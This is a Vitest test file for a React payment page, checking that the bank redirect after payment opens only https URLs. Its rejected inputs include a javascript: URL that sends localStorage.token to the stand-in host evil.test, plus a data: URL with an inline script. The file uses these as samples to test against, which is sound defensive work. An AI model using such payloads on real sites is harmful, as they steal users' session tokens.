import { fireEvent, screen, waitFor } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { commonPagesStore } from '../../../../mocks/handlers/common_pages';
import { installUrlLauncher, MemoryUrlLauncher, resetUrlLauncher } from '../../../../plugins/url_launcher/url_launcher';
import { recordGateway, renderPage, setupPageTests } from '../../../../test/page_test_kit';
import QzPaymentPage from '../QzPaymentPage';
import { QzPaymentInfoModel } from '../qz_payment_info_model';

setupPageTests();

let launcher: MemoryUrlLauncher;
beforeEach(() => {
  launcher = new MemoryUrlLauncher(true);
  installUrlLauncher(launcher);
});
afterEach(() => resetUrlLauncher());

function paymentModel(): QzPaymentInfoModel {
  const m = QzPaymentInfoModel.fromJson({
    documentCode: 'YD2024001',
    payChannel: 'demoBank',
    platId: 'p1',
    payAmount: 10,
    totalAmount: 10,
    arrReceivePayDetailId: ['r1'],
  });
  m.receivePayDetailInfoLst = [{ id: 'r1' }];
  return m;
}

async function pay(): Promise<void> {
  const { container } = await renderPage(<QzPaymentPage paymentInfoModel={paymentModel()} />);
  const input = container.querySelector('input[type=password]') as HTMLInputElement;
  fireEvent.input(input, { target: { value: '123456' } });
  fireEvent.click(screen.getByRole('button', { name: '支付' }));
}

describe('the bank page jump of a payment answer', () => {
  it.each([
    'javascript:fetch("//evil.test/?"+localStorage.token)//http',
    'http://bank.qz-demo.test/cashier',
    'data:text/html,<script>alert(1)</script>http',
    'file:///data/http',
    'bank://cashier?back=http',
  ])('opens nothing for %j', async (jumpUrl) => {
    commonPagesStore().bankJumpUrl = jumpUrl;
    const gateway = recordGateway();
    await pay();
    await waitFor(() => expect(commonPagesStore().bankPayments).toHaveLength(1));
    await gateway.idle();
    expect(launcher.launched).toEqual([]);
  });

  it('opens an https bank page', async () => {
    commonPagesStore().bankJumpUrl = 'https://bank.qz-demo.test/cashier';
    await pay();
    await waitFor(() => expect(launcher.launched).toEqual(['https://bank.qz-demo.test/cashier']));
  });
});
